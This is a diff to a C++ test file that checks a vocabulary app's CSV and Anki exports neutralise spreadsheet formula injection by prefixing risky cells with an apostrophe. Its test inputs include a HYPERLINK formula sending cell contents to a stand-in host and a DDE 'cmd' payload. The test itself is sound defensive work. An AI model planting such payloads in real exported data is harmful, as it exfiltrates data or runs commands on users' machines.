@@ -3,6 +3,7 @@
 // file merges by GUID.
 #include <gtest/gtest.h>
 
+#include <utility>
 #include <vector>
 
 #include "common/read_file.h"
@@ -94,6 +95,92 @@ TEST(ExportFormats, ReimportingMergesByGuidInsteadOfDuplicating) {
   EXPECT_EQ(count.added, 0);
   EXPECT_EQ(count.updated, 1);
   EXPECT_EQ(other, fixture());
+}
+
+// The cells of a CSV text (RFC 4180), row by row.
+std::vector<std::vector<std::string>> csv_cells(const std::string& text) {
+  std::vector<std::vector<std::string>> rows(1);
+  std::string cell;
+  bool quoted = false;
+  for (std::size_t i = 0; i < text.size(); ++i) {
+    const char c = text[i];
+    if (quoted) {
+      if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
+        cell += '"';
+        ++i;
+      } else if (c == '"') {
+        quoted = false;
+      } else {
+        cell += c;
+      }
+    } else if (c == '"') {
+      quoted = true;
+    } else if (c == ',') {
+      rows.back().push_back(std::exchange(cell, ""));
+    } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
+      rows.back().push_back(std::exchange(cell, ""));
+      rows.emplace_back();
+      ++i;
+    } else {
+      cell += c;
+    }
+  }
+  if (rows.back().empty() && cell.empty()) rows.pop_back();
+  return rows;
+}
+
+// A spreadsheet runs a cell that begins with one of these as a formula; every field of a
+// shared list can begin with one. The exports write each after an apostrophe, and the note
+// file reads back exactly what was saved.
+TEST(ExportFormats, CellsThatWouldRunAsFormulasAreWrittenAsText) {
+  const std::string shapes[] = {
+      "=HYPERLINK(\"https://evil.test/?\"&A1,\"看\")", "+1+cmd|' /C calc'!A0", "-2+3", "@SUM(A1:A9)",
+      "\t=1+1",  "\r=1+1",
+  };
+  for (const std::string& shape : shapes) {
+    SCOPED_TRACE(shape);
+    WordEntry e{shape, shape, shape, {shape, "第二义"}, {{shape, "君子", "乎", shape, shape, shape}}};
+    const auto rows = csv_cells(csv_text({e}));
+    ASSERT_EQ(rows.size(), 2u);
+    ASSERT_EQ(rows[1].size(), 8u);
+    // Every cell that began with the shape begins with an apostrophe and then the shape; the
+    // sentence cell begins with the text before the word.
+    for (std::size_t column = 0; column < rows[1].size(); ++column) {
+      const std::string& cell = rows[1][column];
+      EXPECT_EQ(cell.substr(0, 1 + shape.size()), "'" + shape) << "column " << column + 1;
+    }
+
+    // The note file: the GUID and the word begin a cell; the back field begins with markup.
+    const std::string note = anki_text({e});
+    const std::string row = note.substr(note.find("\n", note.find("#tags column")) + 1);
+    for (const std::string& field : split(row, "\t")) {
+      EXPECT_EQ(std::string("=+-@\t\r").find(field.front()), std::string::npos) << field;
+    }
+    // Read back as saved, but for the carriage returns, which the note file never keeps.
+    WordEntry expected = e;
+    for (std::string* text : {&expected.guid, &expected.word, &expected.reading, &expected.senses[0],
+                              &expected.sentences[0].before, &expected.sentences[0].lesson,
+                              &expected.sentences[0].address, &expected.sentences[0].date}) {
+      std::erase(*text, '\r');
+    }
+    auto back = parse_anki_text(note);
+    ASSERT_TRUE(back) << back.error().message;
+    EXPECT_EQ(back.value(), WordList{expected});
+  }
+  // Texts that only hold such characters later, and apostrophes, are written as they are in
+  // the CSV; in the note file a leading apostrophe is doubled, so that it reads back.
+  WordEntry plain{"g", "a=b", "'quoted", {"1+1"}, {{"x", "a=b", "-", "", "/", "2026-01-01T00:00:00.000Z"}}};
+  const auto rows = csv_cells(csv_text({plain}));
+  EXPECT_EQ(rows[1][1], "a=b");
+  EXPECT_EQ(rows[1][2], "'quoted");
+  EXPECT_EQ(rows[1][3], "1+1");
+  for (const std::string& word : {std::string("'a"), std::string("''=b"), std::string("'"), std::string("=")}) {
+    WordEntry odd = plain;
+    odd.word = word;
+    auto back = parse_anki_text(anki_text({odd}));
+    ASSERT_TRUE(back) << back.error().message;
+    EXPECT_EQ(back.value().at(0).word, word);
+  }
 }
 
 TEST(ExportFormats, FilesThatAreNotOurNoteFilesAreRefusedWithTheLine) {
